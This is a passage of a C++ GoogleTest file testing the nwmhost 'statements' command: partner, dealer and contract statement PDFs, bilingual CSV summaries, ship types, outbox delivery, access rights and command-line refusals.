// nwmhost statements over the example organisation after its April run, with the statement templates
// imported: the partners' statements of April as PDFs with their summary, ship types writing a
// partner-account file or nothing, two partners of one name, a failing template, contract statements,
// deliveries into the outbox, refused inputs and bad command lines.
#include "host/data/ClientSQL.h"
#include "host/data/Database.h"
#include "host/rtl/DateTime.h"

#include "support/NwmhostTest.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>
#include <gtest/gtest.h>

namespace {

// Every test starts from a fresh database loaded in English. The helpers run nwmhost, write rows
// straight into that database and read back the files a run leaves. Each test therefore changes
// data, runs statements and compares what lands on disk.
class nwmhostStatements : public NwmhostTest {
protected:
  void SetUp() override {
    NwmhostTest::SetUp();
    // Each test so begins with the English organisation already calculated through April. Tests
    // that need German call Load again, which throws this database away.
    Load(QStringLiteral("en"));
  }
  // A new database with the example organisation of the language, run in that language, and the English
  // statement templates; nwmhost's clock standing still at 2 May 2024.
  void Load(const QString& ALanguage) {
    // Replacing FTestDb drops the database made before, so a second Load starts over rather than
    // importing on top of the first language's data.
    FTestDb = std::make_unique<TestDatabase>();
    FToday = QStringLiteral("2024-05-02");
    // The steps keep this order: init makes the schema, then the two imports bring the
    // organisation and its commission file, and only then does calc book April, so the run has
    // those commissions to work on. The report templates come last.
    Host({QStringLiteral("init")});
    Host({QStringLiteral("import"), Example(ALanguage == u"de" ? QStringLiteral("organisation/de/organisation.qvxml")
                                                               : QStringLiteral("organisation/organisation.qvxml"))});
    // The commission file is imported with the base fixture's ConvertArgs placed between the
    // command and its path, as the correction test does for its own file.
    Host(QStringList{QStringLiteral("import")} + ConvertArgs() + QStringList{Example(QStringLiteral("organisation/statement-5.4.xml"))});
    Host({QStringLiteral("calc"), QStringLiteral("--to"), QStringLiteral("2024-04-30")}, ALanguage);
    // Only the English templates come from examples/reports/. German tests import
    // examples/reports/de/persons-statement.json themselves after Load.
    for (const char* file : {"persons-statement.json", "contract-statement.json"})
      Host({QStringLiteral("report"), QStringLiteral("import"), TestDatabase::SourcePath(QStringLiteral("examples/reports/") + QLatin1String(file))});
  }
  // A run that must succeed, in ALanguage.
  THostProgramRun Host(const QStringList& AArgs, const QString& ALanguage = QStringLiteral("en")) const {
    // EXPECT rather than ASSERT: a failed step is recorded but the test goes on. Callers still get
    // the run back to read its Out, as the outbox test does.
    const THostProgramRun run = Run(AArgs, ALanguage);
    EXPECT_EQ(run.ExitCode, 0) << AArgs.join(u' ').toStdString() << ": " << run.Err.toStdString();
    return run;
  }
  // A statement run into AFolder (default: the test's folder).
  THostProgramRun Statements(const QStringList& AArgs, const QString& ALanguage = QStringLiteral("en"), QString AFolder = {}) {
    // FDir lives as long as the fixture, so runs given no folder all write into one place and
    // files pile up across calls. The refusal test relies on that to show that no case wrote
    // anything.
    if (AFolder.isEmpty()) AFolder = FDir.path();
    // --out is appended after the caller's arguments, so each case's own options come first.
    return Run(QStringList{QStringLiteral("statements")} + AArgs + QStringList{QStringLiteral("--out"), AFolder}, ALanguage);
  }
  // The files below the folder, relative, sorted.
  static QStringList Files(const QString& AFolder) {
    QStringList files;
    // QDir::Files with Subdirectories walks every level and returns files only, so an empty folder
    // a run creates does not show up.
    for (QDirIterator it(AFolder, QDir::Files, QDirIterator::Subdirectories); it.hasNext();)
      files << QDir(AFolder).relativeFilePath(it.next());
    // Sorting is by code unit: ' ' comes before '.', and '.' before '/'. So 'Mia Middle (2).pdf'
    // sorts before 'Mia Middle.pdf', and 'group/2024_4.csv' before 'group/2024_4/...'. The
    // expected lists are written in that order.
    files.sort();
    return files;
  }
  static QByteArray Read(const QString& AFolder, const QString& ARelative) {
    QFile file(QDir(AFolder).filePath(ARelative));
    // A missing file reads as the text "no file", so a comparison fails with a readable value.
    // With an empty AFolder, as callers pass for fixture files, QDir::filePath returns an absolute
    // ARelative unchanged.
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("no file");
  }
  // The PDF's text; with ALayout its lines as they stand on the page.
  static QString PdfText(const QString& AFolder, const QString& ARelative, bool ALayout = false) {
    QProcess pdftotext;
    // Without -layout, pdftotext emits text in reading blocks, so a table row's cells may land on
    // separate lines. With -layout each printed row stays on one line, which the correction test
    // needs.
    pdftotext.start(QStringLiteral("pdftotext"), (ALayout ? QStringList{QStringLiteral("-layout")} : QStringList{}) +
                                                     QStringList{QDir(AFolder).filePath(ARelative), QStringLiteral("-")});
    // Output is read only after the process ends or after 30 s. A pdftotext that does not start
    // gives an empty string, so the callers' checks fail rather than hang.
    pdftotext.waitForFinished(30000);
    return QString::fromUtf8(pdftotext.readAllStandardOutput());
  }
  // Opens a connection of its own on each call. Callers use the returned value as the new row's
  // id, as with the ship types and the dealers assignment.
  qint64 Insert(const char* ATable, const QList<QPair<const char*, QVariant>>& AValues) {
    TDatabase db(FTestDb->Url(), Catalogues());
    TClientSQL sql(db, QLatin1String(ATable), csaInsert);
    for (const auto& [field, value] : AValues) sql.AddField(QLatin1String(field), value);
    return sql.Execute();
  }
  // Sets a field of the rows whose AKey is AKeyValue.
  void Update(const char* ATable, const char* AField, const QVariant& AValue, const char* AKey, const QVariant& AKeyValue) {
    TDatabase db(FTestDb->Url(), Catalogues());
    TClientSQL sql(db, QLatin1String(ATable), csaUpdate);
    sql.AddField(QLatin1String(AField), AValue);
    // Every row passing the filter is changed. The quiet-run test uses this with currencyid to
    // give all partners of that currency one ship period at once.
    sql.Filters().AddFilter(QLatin1String(AKey), AKeyValue);
    sql.Execute();
  }
  // The default output folder for runs given none; it is removed with the fixture.
  QTemporaryDir FDir;
};

TEST_F(nwmhostStatements, PartnerStatementsOfAMonthWithTheirSummary) {
  // Mia's name with a double quote; a booking before April and one after it: the balance counts every
  // booking up to the period's end.
  Update("adresses", "companyname", QStringLiteral("Mia \"M\" GmbH"), "id", 3);
  // The previous balance of 10.00 comes from this March booking. The May booking falls after 30
  // April, so it moves neither figure: 10.00 + 144.00 + 0.00 − 144.00 gives the new balance of
  // 10.00 that the expected summary row shows.
  Insert("nwm_accountrecords", {{"adressid", 3}, {"valdate", QVariant::fromValue(EncodeDate(2024, 3, 15))}, {"descr", "March"}, {"amount", 10.0}});
  Insert("nwm_accountrecords", {{"adressid", 3}, {"valdate", QVariant::fromValue(EncodeDate(2024, 5, 1))}, {"descr", "May"}, {"amount", 5.0}});
  // Group and Unknown are the folder names the run picks in its language. Summary is the whole
  // expected CSV: semicolons between cells, every cell quoted, CRLF after each line. Dates are
  // dd/mm/yyyy or dd.mm.yyyy, with a decimal point or comma to match.
  const struct {
    const char* Language;
    QString Group, Unknown, Summary;
  } cases[] = {
      // The statement's figures: the balance before April (March's 10.00), April's commissions, no rounding
      // rest, the payout as paid and the balance after it (May's booking is later); the partner by name and
      // number; the person's statement settings.
      {"en", "Distribution partner", "Unknown",
       "File;Partner;Partner number;Currency;From;To;Previous balance;Commissions in the period;Rounding difference;Payout;New balance;"
       "Ship type;Shipping period;Statement folder\r\n"
       "\"Tom Top.pdf\";\"Tom Top\";\"ORG-1\";\"EUR\";\"01/04/2024\";\"30/04/2024\";\"0.00\";\"0.00\";\"0.00\";\"0.00\";\"0.00\";\"\";\"1\";\"\"\r\n"
       "\"Mia 'M' GmbH.pdf\";\"Mia \"\"M\"\" GmbH\";\"ORG-2\";\"EUR\";\"01/04/2024\";\"30/04/2024\";\"10.00\";\"144.00\";\"0.00\";\"144.00\";\"10.00\";\"\";\"1\";\"\"\r\n"
       "\"Sam Seller.pdf\";\"Sam Seller\";\"ORG-3\";\"EUR\";\"01/04/2024\";\"30/04/2024\";\"0.00\";\"96.00\";\"0.00\";\"96.00\";\"0.00\";\"\";\"1\";\"\"\r\n"},
      {"de", "Vertriebspartner", "Unbekannt",
       "Datei;Partner;Partnernummer;Währung;Von;Bis;Saldo alt;Provisionen im Zeitraum;Rundungsdifferenz;Auszahlung;Saldo neu;"
       "Versandart;Versandperiode;Ablageordner\r\n"
       "\"Tom Top.pdf\";\"Tom Top\";\"ORG-1\";\"EUR\";\"01.04.2024\";\"30.04.2024\";\"0,00\";\"0,00\";\"0,00\";\"0,00\";\"0,00\";\"\";\"1\";\"\"\r\n"
       "\"Mia 'M' GmbH.pdf\";\"Mia \"\"M\"\" GmbH\";\"ORG-2\";\"EUR\";\"01.04.2024\";\"30.04.2024\";\"10,00\";\"144,00\";\"0,00\";\"144,00\";\"10,00\";\"\";\"1\";\"\"\r\n"
       "\"Sam Seller.pdf\";\"Sam Seller\";\"ORG-3\";\"EUR\";\"01.04.2024\";\"30.04.2024\";\"0,00\";\"96,00\";\"0,00\";\"96,00\";\"0,00\";\"\";\"1\";\"\"\r\n"},
  };
  for (const auto& c : cases) {
    QTemporaryDir out;
    // A fresh QTemporaryDir per language keeps the English files from being listed with the German
    // ones.
    const THostProgramRun run = Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04"), QStringLiteral("--summary")},
                                           QLatin1String(c.Language), out.path());
    ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString() << run.Out.toStdString();
    // Persons are monthly unless set otherwise; no ship type: the statement template, in a folder named
    // in the run's language.
    const QString folder = c.Group + QStringLiteral("/2024_4/") + c.Unknown + u'/';
    // The company name's double quotes turn into apostrophes in the file name, while the summary's
    // partner cell keeps them, doubled by CSV quoting. The csv sorts ahead of the folder because
    // '.' is below '/'.
    EXPECT_EQ(Files(out.path()), QStringList({c.Group + QStringLiteral("/2024_4.csv"), folder + QStringLiteral("Mia 'M' GmbH.pdf"),
                                              folder + QStringLiteral("Sam Seller.pdf"), folder + QStringLiteral("Tom Top.pdf")}))
        << c.Language;
    for (const QString& file : Files(out.path())) {
      if (file.endsWith(u".pdf")) {
        // Each PDF must begin with the %PDF- signature, which shows that a document was rendered
        // and not an empty or text file.
        EXPECT_TRUE(Read(out.path(), file).startsWith("%PDF-")) << file.toStdString();
      }
    }
    const QString mia = PdfText(out.path(), folder + QStringLiteral("Mia 'M' GmbH.pdf"));
    // The partner's surname and the 144 of April must be on the page, even though the file carries
    // the company name.
    EXPECT_TRUE(mia.contains(u"Middle") && mia.contains(u"144")) << mia.toStdString();
    EXPECT_EQ(Read(out.path(), c.Group + QStringLiteral("/2024_4.csv")).toStdString(), c.Summary.toStdString()) << c.Language;
    // %1 is the output folder, used twice, and %2 the group folder. endsWith pins this as the
    // run's last line of output.
    const QString written = QLatin1String(c.Language) == u"de" ? QStringLiteral("3 Kontoauszüge nach %1 geschrieben, Zusammenfassung %1/%2/2024_4.csv\n")
                                                               : QStringLiteral("3 statements written into %1, summary %1/%2/2024_4.csv\n");
    EXPECT_TRUE(run.Out.endsWith(written.arg(out.path(), c.Group)))
        << run.Out.toStdString();
  }
  // Without --summary none is written.
  QTemporaryDir plain;
  ASSERT_EQ(Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04")}, QStringLiteral("en"), plain.path()).ExitCode, 0);
  // Three files: the statements of addresses 2 to 4, and no 2024_4.csv.
  EXPECT_EQ(Files(plain.path()).size(), 3);
}

// The dealers' statements of March 2024 with their summary, compared with the expected files in both
// languages (extra columns, a doubled quote); a statement folder with the run's date and time.
TEST_F(nwmhostStatements, DealersSummaryAndTheRunsDateAndTime) {
  // The dealers group is formed by a new assignment and by the NWM/HandAss setting pointing at its
  // id. Only addresses 3 and 4 get the assignment, so address 2 has no statement in this run.
  const qint64 dealers = Insert("adr_assignments", {{"descr", QStringLiteral("Dealer")}});
  Insert("nwm_globalsettings", {{"section", "NWM"}, {"name", "HandAss"}, {"value", QString::number(dealers)}});
  for (const qint64 address : {3, 4}) Insert("adr_addressassignments", {{"addressid", address}, {"assignmentid", dealers}});
  Update("adresses", "companyname", QStringLiteral("Mia \"M\" GmbH"), "id", 3);
  // In address 3's folder template, each backslash becomes a folder level and %DATE%_%TIME%
  // becomes the run's clock. That gives Trader/2024_05_02_13_45_07/ below the group folder, as the
  // expected list shows.
  Update("nwm_addressfields", "nwmsavedir", QStringLiteral("%SOURCE%\\%DATE%_%TIME%\\%NAME%"), "addressid", 3);
  Insert("nwm_accountrecords", {{"adressid", 3}, {"valdate", QVariant::fromValue(EncodeDate(2024, 2, 10))}, {"descr", "February"}, {"amount", 2.5}});
  Insert("nwm_accountrecords", {{"adressid", 3}, {"valdate", QVariant::fromValue(EncodeDate(2024, 3, 15))}, {"descr", "March"}, {"amount", 1234.5}});
  // A time as well as a date pins %TIME%, so the folder name is 2024_05_02_13_45_07 on every run.
  FToday = QStringLiteral("2024-05-02 13:45:07");
  for (const char* language : {"en", "de"}) {
    QTemporaryDir out;
    const THostProgramRun run = Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-03"), QStringLiteral("--group"),
                                            QStringLiteral("dealers"), QStringLiteral("--summary")},
                                           QLatin1String(language), out.path());
    ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString() << run.Out.toStdString();
    const bool german = language == QLatin1String("de");
    // The dealers group's folder is Trader, or Haendler in German, not the descr given to the
    // assignment above.
    const QString group = german ? QStringLiteral("Haendler") : QStringLiteral("Trader");
    const QString unknown = german ? QStringLiteral("Unbekannt") : QStringLiteral("Unknown");
    // Address 3's template puts its statement outside 2024_3/, while address 4, still on defaults,
    // lands in 2024_3/Unknown. The dated folder sorts first because '0' is below '3'.
    EXPECT_EQ(Files(out.path()), QStringList({group + QStringLiteral("/2024_05_02_13_45_07/Mia 'M' GmbH.pdf"), group + QStringLiteral("/2024_3.csv"),
                                              group + QStringLiteral("/2024_3/") + unknown + QStringLiteral("/Sam Seller.pdf")}))
        << language;
    // The expected summaries are fixture files per language beside this test's sources, compared
    // byte for byte.
    const QString expected = TestDatabase::SourcePath(QStringLiteral("tests/host/apps/fixtures/statements/dealers-2024_3.%1.csv").arg(QLatin1String(language)));
    EXPECT_EQ(Read(out.path(), group + QStringLiteral("/2024_3.csv")).toStdString(), Read(QString(), expected).toStdString()) << language;
  }
}

TEST_F(nwmhostStatements, ShipTypesNamesAndFailures) {
  // Format 1 writes a partner-account file (.cfxb) instead of a PDF, filed under a folder named
  // after the ship type's descr. Format 2 writes nothing.
  const qint64 cfxb = Insert("nwm_shiptypes", {{"descr", "Account file"}, {"shipformat", 1}});
  const qint64 none = Insert("nwm_shiptypes", {{"descr", "None"}, {"shipformat", 2}});
  Update("nwm_addressfields", "shiptypeid", cfxb, "addressid", 2);
  // Sam gets Mia's name: two statements, two files.
  Update("adresses", "name", QStringLiteral("Middle"), "id", 4);
  Update("adresses", "firstname", QStringLiteral("Mia"), "id", 4);
  THostProgramRun run = Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04")});
  ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString();
  const QString folder = QStringLiteral("Distribution partner/2024_4/");
  EXPECT_EQ(Files(FDir.path()), QStringList({folder + QStringLiteral("Account file/Tom Top.cfxb"), folder + QStringLiteral("Unknown/Mia Middle (2).pdf"),
                                            folder + QStringLiteral("Unknown/Mia Middle.pdf")}));
  // The account file is checked only for its qvxml root element.
  EXPECT_TRUE(Read(FDir.path(), folder + QStringLiteral("Account file/Tom Top.cfxb")).contains("<qvxmldata"));
  EXPECT_TRUE(run.Out.contains(QStringLiteral("'Mia Middle.pdf' already is the statement of Mia Middle (3): the statement of Mia Middle (4) becomes '%1/%2Unknown/Mia Middle (2).pdf'")
                                   .arg(FDir.path(), folder)))
      << run.Out.toStdString();

  // A template that fails: each report named, the account file written before them stays, exit 1.
  QTemporaryDir failed;
  // No template is named Missing, so both PDF statements fail. The first failure goes to stderr
  // and the second to stdout. The .cfxb of address 2 needs no template, so it is written and
  // remains.
  run = Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04"), QStringLiteral("--template"), QStringLiteral("Missing")},
                   QStringLiteral("en"), failed.path());
  EXPECT_EQ(run.ExitCode, 1);
  EXPECT_TRUE(run.Err.startsWith(QStringLiteral("nwmhost statements: The statement of Mia Middle (3) has failed: "))) << run.Err.toStdString();
  EXPECT_TRUE(run.Out.contains(QStringLiteral("The statement of Mia Middle (4) has failed: "))) << run.Out.toStdString();
  EXPECT_EQ(Files(failed.path()), QStringList({folder + QStringLiteral("Account file/Tom Top.cfxb")}));

  // A ship type of format 2: no statement; a path template leaving the folder is refused naming the person.
  Update("nwm_addressfields", "shiptypeid", none, "addressid", 2);
  Update("nwm_addressfields", "nwmsavedir", QStringLiteral("..\\..\\%NAME%"), "addressid", 3);
  QTemporaryDir skipped;
  run = Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04")}, QStringLiteral("en"), skipped.path());
  EXPECT_EQ(run.ExitCode, 0) << run.Err.toStdString();
  // Address 2 is now format 2 and writes nothing. The expected list shows each '..' of address 3's
  // template turned into a '_' folder inside the output. Address 4, the other Mia Middle, keeps
  // the plain name, since the two files no longer share a folder.
  EXPECT_EQ(Files(skipped.path()), QStringList({folder + QStringLiteral("Unknown/Mia Middle.pdf"), QStringLiteral("_/_/Mia Middle.pdf")}));
}

TEST_F(nwmhostStatements, ContractStatementsOfTheDueContracts) {
  // Giving both products ship period 1 makes both contracts due in April. Without it no contract
  // has a ship period and nothing is written, as the quiet-run test shows.
  Update("nwm_products", "shipperiodid", 1, "pnumber", QStringLiteral("AB1001"));
  Update("nwm_products", "shipperiodid", 1, "pnumber", QStringLiteral("C-2002"));
  // The open end stored by older data is no stop date; a contract stopped before April is not due.
  Update("nwm_products", "stopdate", QVariant::fromValue(-657433.0), "pnumber", QStringLiteral("AB1001"));
  // --all-products is needed: without a product choice the run is refused with exit 1, as the
  // refusal cases show.
  THostProgramRun run = Statements({QStringLiteral("contracts"), QStringLiteral("--month"), QStringLiteral("2024-04"), QStringLiteral("--all-products")});
  ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString();
  const QStringList files = Files(FDir.path());
  ASSERT_EQ(files.size(), 2) << files.join(u'|').toStdString();
  for (const QString& file : files) {
    EXPECT_TRUE(file.startsWith(u"Contracts/2024_4/")) << file.toStdString();
    EXPECT_TRUE(Read(FDir.path(), file).startsWith("%PDF-")) << file.toStdString();
  }
  Update("nwm_products", "stopdate", QVariant::fromValue(EncodeDate(2024, 3, 31)), "pnumber", QStringLiteral("C-2002"));
  // The second run gets its own folder, so its single file is not counted together with the first
  // run's two.
  QTemporaryDir again;
  run = Statements({QStringLiteral("contracts"), QStringLiteral("--month"), QStringLiteral("2024-04"), QStringLiteral("--all-products")},
                   QStringLiteral("en"), again.path());
  ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString();
  ASSERT_EQ(Files(again.path()).size(), 1);
  EXPECT_TRUE(Files(again.path()).first().contains(u"AB1001")) << Files(again.path()).first().toStdString();
}

TEST_F(nwmhostStatements, RefusalsAndBadCommandLines) {
  // Exit 1 marks a refused request and exit 2 a bad command line. Err is checked only by its
  // prefix, so the usage text after 'usage:' is not pinned.
  const struct {
    QStringList Args;
    int Exit;
    const char* Err;
  } cases[] = {
      {{"contracts", "--month", "2024-04"}, 1, "nwmhost statements: Please chose a product 1st!\n"},
      {{"persons", "--month", "2024-13"}, 2, "nwmhost statements: --month: \"2024-13\" is no month (YYYY-MM)\n"},
      {{"persons", "--from", "2024-05-10"}, 2, "nwmhost statements: usage:"},
      {{"persons", "--month", "2024-04", "--from", "2024-05-10", "--to", "2024-08-20"}, 2, "nwmhost statements: usage:"},
      {{"persons", "--month", "2024-04", "--all-products"}, 2, "nwmhost statements: --product-type and --all-products belong to contract statements\n"},
      {{"persons", "--month", "2024-04", "--group", "friends"}, 2, "nwmhost statements: --group: \"friends\" is none of partners, dealers, company\n"},
      {{"everyone", "--month", "2024-04"}, 2, "nwmhost statements: usage:"},
  };
  for (const auto& c : cases) {
    const THostProgramRun run = Statements(c.Args);
    EXPECT_EQ(run.ExitCode, c.Exit) << c.Args.join(u' ').toStdString();
    EXPECT_TRUE(run.Err.startsWith(QLatin1String(c.Err))) << run.Err.toStdString();
    // FDir is shared by all cases, so this also shows that no earlier case left a file.
    EXPECT_TRUE(Files(FDir.path()).isEmpty());
  }
  // A free period from 10 May to 20 August: August's statements with the free dates.
  const THostProgramRun run = Statements({QStringLiteral("persons"), QStringLiteral("--from"), QStringLiteral("2024-05-10"), QStringLiteral("--to"),
                                          QStringLiteral("2024-08-20"), QStringLiteral("--summary")});
  ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString();
  // The summary is named after the period's end month, 2024_8. Splitting on CRLF keeps the empty
  // string after the last CRLF, so 5 means the header, three partners and that empty tail.
  const QStringList lines = QString::fromUtf8(Read(FDir.path(), QStringLiteral("Distribution partner/2024_8.csv"))).split(QStringLiteral("\r\n"));
  ASSERT_EQ(lines.size(), 5) << lines.join(u'|').toStdString();
  // The free period's own dates, not August's month bounds, fill the From and To cells.
  EXPECT_TRUE(lines[1].contains(QStringLiteral("\"10/05/2024\";\"20/08/2024\""))) << lines[1].toStdString();
}

// Statements take the calculation run form's right: a user without it is told its name and nothing is
// written. A user restricted to her downline (an enterprise filter) writes the statements of the partners
// she sees: Mia hers and Sam's, not Tom's.
TEST_F(nwmhostStatements, TheRunFormsRightAndTheUsersAccessDecideWhichStatementsAreWritten) {
  // Order matters: users exist before acl and grant name them, and enterprise access is on before
  // the DOWNLINEACL grant on address 3. The calculation right goes to the user mia only.
  for (const QStringList& args : {QStringList{"user", "add", "guest"}, QStringList{"user", "add", "mia"}, QStringList{"acl", "--enterprise", "on"},
                                  QStringList{"acl", "mia", "--address", "3", "--grant", "DOWNLINEACL"},
                                  QStringList{"user", "grant", "mia", "Sales/Calculation"}})
    Host(args);
  const QStringList month{QStringLiteral("statements"), QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04"),
                          QStringLiteral("--out"), FDir.path()};
  // guest was added but granted nothing, so the run stops and names the missing right.
  const THostProgramRun refused = Run(QStringList{QStringLiteral("--user"), QStringLiteral("guest")} + month);
  EXPECT_EQ(refused.ExitCode, 1);
  EXPECT_EQ(refused.Err.trimmed(), QStringLiteral("nwmhost statements: The user \"guest\" lacks the right \"Sales/Calculation\" "
                                                  "(Finanzvertrieb/4); an administrator can grant it."));
  // Nothing is written, so the refusal comes before any statement.
  EXPECT_TRUE(Files(FDir.path()).isEmpty());
  const THostProgramRun mia = Run(QStringList{QStringLiteral("--user"), QStringLiteral("mia")} + month);
  ASSERT_EQ(mia.ExitCode, 0) << mia.Err.toStdString();
  const QString folder = QStringLiteral("Distribution partner/2024_4/Unknown/");
  EXPECT_EQ(Files(FDir.path()), QStringList({folder + QStringLiteral("Mia Middle.pdf"), folder + QStringLiteral("Sam Seller.pdf")}));
}

TEST_F(nwmhostStatements, DeliveriesGoToTheOutbox) {
  // Tom's ship type writes the account file; Sam's none; Mia's statement is the report.
  const qint64 cfxb = Insert("nwm_shiptypes", {{"descr", "Account file"}, {"shipformat", 1}, {"deliverytype", 1}});
  const qint64 none = Insert("nwm_shiptypes", {{"descr", "None"}, {"shipformat", 2}});
  Update("nwm_addressfields", "shiptypeid", cfxb, "addressid", 2);
  Update("nwm_addressfields", "shiptypeid", none, "addressid", 4);
  QTemporaryDir outbox;
  // --summary-file sends the summary to a path outside the outbox, which then holds only the
  // delivered files.
  const QString summary = FDir.filePath(QStringLiteral("summary.csv"));
  THostProgramRun run = Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04"), QStringLiteral("--summary"),
                                    QStringLiteral("--deliver"), QStringLiteral("--summary-file"), summary},
                                   QStringLiteral("en"), outbox.path());
  ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString() << run.Out.toStdString();
  EXPECT_TRUE(run.Out.endsWith(QStringLiteral("2 delivered, 0 skipped, into %1, summary %2\n").arg(outbox.path(), summary))) << run.Out.toStdString();
  // Delivered files sit in a folder per address id: 2/ for the account file, 3/ for the PDF.
  EXPECT_EQ(Files(outbox.path()), QStringList({QStringLiteral("2/Tom Top.cfxb"), QStringLiteral("3/Mia Middle.pdf")}));
  EXPECT_TRUE(Read(outbox.path(), QStringLiteral("3/Mia Middle.pdf")).startsWith("%PDF-"));
  EXPECT_TRUE(Read(outbox.path(), QStringLiteral("2/Tom Top.cfxb")).contains("<qvxmldata"));
  EXPECT_TRUE(run.Out.contains(QStringLiteral("Delivered: '%1'").arg(QDir(outbox.path()).filePath(QStringLiteral("3/Mia Middle.pdf")))))
      << run.Out.toStdString();
  // SkipEmptyParts drops the tail after the last CRLF, so 3 means the header and the two delivered
  // statements, in the order checked next.
  const QStringList lines = QString::fromUtf8(Read(FDir.path(), QStringLiteral("summary.csv"))).split(QStringLiteral("\r\n"), Qt::SkipEmptyParts);
  ASSERT_EQ(lines.size(), 3) << lines.join(u'|').toStdString();
  EXPECT_TRUE(lines[1].startsWith(QStringLiteral("\"Tom Top.cfxb\";"))) << lines[1].toStdString();
  EXPECT_TRUE(lines[2].startsWith(QStringLiteral("\"Mia Middle.pdf\";"))) << lines[2].toStdString();

  // Contract statements go to the customers; a contract without customer is named and skipped; a contract
  // whose ship type has no settings is delivered with type 3.
  Update("nwm_products", "shipperiodid", 1, "pnumber", QStringLiteral("AB1001"));
  Update("nwm_products", "shipperiodid", 1, "pnumber", QStringLiteral("C-2002"));
  // A null QVariant clears the customer of C-2002. Both contracts are due: one is delivered and
  // the other is counted as skipped.
  Update("nwm_products", "customerid", QVariant(), "pnumber", QStringLiteral("C-2002"));
  QTemporaryDir contracts;
  run = Statements({QStringLiteral("contracts"), QStringLiteral("--month"), QStringLiteral("2024-04"), QStringLiteral("--all-products"),
                    QStringLiteral("--deliver")},
                   QStringLiteral("en"), contracts.path());
  ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString() << run.Out.toStdString();
  EXPECT_TRUE(run.Out.contains(QStringLiteral("The contract C-2002 has no customer: its statement is not delivered"))) << run.Out.toStdString();
  EXPECT_TRUE(run.Out.endsWith(QStringLiteral("1 delivered, 1 skipped, into %1\n").arg(contracts.path()))) << run.Out.toStdString();
  const QStringList files = Files(contracts.path());
  ASSERT_EQ(files.size(), 1);
  EXPECT_TRUE(files.first().contains(u"AB1001") && Read(contracts.path(), files.first()).startsWith("%PDF-")) << files.first().toStdString();
  TDatabase db(FTestDb->Url(), Catalogues());
  TClientSQL outboxRows(db, QStringLiteral("crm_outbox"), csaSelect);
  outboxRows.AddField(QStringLiteral("deliverytype"));
  // The filter on deliveryidentifier must match exactly one row, the delivered contract
  // statement's.
  outboxRows.Filters().AddFilter(QStringLiteral("deliveryidentifier"), QStringLiteral("exrepBtnContracts"));
  outboxRows.Execute();
  ASSERT_EQ(outboxRows.Rows().size(), 1);
  EXPECT_EQ(outboxRows.Rows().first().first().toInt(), 3);
}

// A delivery goes out once: a summary file that cannot be written refuses the run before anything is
// delivered; delivered twice, each statement replaces its earlier one in the outbox and the run says so; the
// summary's figures are those the delivered statement prints.
TEST_F(nwmhostStatements, AStatementIsDeliveredOnceAndItsSummaryAgreesWithIt) {
  QTemporaryDir outbox;
  // Every call writes into the same outbox, so the second round meets the first round's
  // deliveries.
  const auto deliver = [&](const QString& ASummary) {
    return Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04"), QStringLiteral("--summary"),
                       QStringLiteral("--deliver"), QStringLiteral("--summary-file"), ASummary},
                      QStringLiteral("en"), outbox.path());
  };
  // Reads the sender of every crm_outbox row; the row count shows how many deliveries are stored.
  const auto outboxRows = [&] {
    TDatabase db(FTestDb->Url(), Catalogues());
    TClientSQL rows(db, QStringLiteral("crm_outbox"), csaSelect);
    rows.AddField(QStringLiteral("sender"));
    rows.Execute();
    return rows.Rows();
  };
  // 'plain' is an empty file, so no summary path below it can be created.
  QFile plain(FDir.filePath(QStringLiteral("plain")));
  ASSERT_TRUE(plain.open(QIODevice::WriteOnly));
  plain.close();
  const THostProgramRun bad = deliver(FDir.filePath(QStringLiteral("plain/summary.csv")));
  EXPECT_EQ(bad.ExitCode, 1);
  EXPECT_TRUE(bad.Err.contains(QStringLiteral("Cannot write the summary \"%1\"").arg(FDir.filePath(QStringLiteral("plain/summary.csv")))))
      << bad.Err.toStdString();
  // The summary path is checked before delivering: the outbox folder holds no file and crm_outbox
  // no row.
  EXPECT_TRUE(Files(outbox.path()).isEmpty());
  EXPECT_TRUE(outboxRows().isEmpty());

  const QString summary = FDir.filePath(QStringLiteral("summary.csv"));
  // Round 1 delivers three statements afresh. Round 2 delivers the same three and must replace
  // them: three 'replaced' notes, still three files and three rows.
  for (int round = 1; round <= 2; ++round) {
    const THostProgramRun run = deliver(summary);
    ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString() << run.Out.toStdString();
    EXPECT_TRUE(run.Out.contains(QStringLiteral("3 delivered, 0 skipped"))) << run.Out.toStdString();
    // The delivery date in the note is the fixture's clock, 2024-05-02, printed as dd/mm/yyyy.
    EXPECT_EQ(run.Out.count(QStringLiteral("' already delivered on 02/05/2024, replaced")), round == 1 ? 0 : 3) << run.Out.toStdString();
    EXPECT_EQ(Files(outbox.path()), QStringList({QStringLiteral("2/Tom Top.pdf"), QStringLiteral("3/Mia Middle.pdf"), QStringLiteral("4/Sam Seller.pdf")}));
    const QList<QVariantList> rows = outboxRows();
    EXPECT_EQ(rows.size(), 3) << round;
    for (const QVariantList& row : rows)
      EXPECT_FALSE(row[0].toString().isEmpty()) << "the sender";
  }

  // Mia's line of the summary against her statement.
  const QStringList lines = QString::fromUtf8(Read(FDir.path(), QStringLiteral("summary.csv"))).split(QStringLiteral("\r\n"), Qt::SkipEmptyParts);
  ASSERT_EQ(lines.size(), 4);
  EXPECT_EQ(lines[0], QStringLiteral("File;Partner;Partner number;Currency;From;To;Previous balance;Commissions in the period;Rounding difference;"
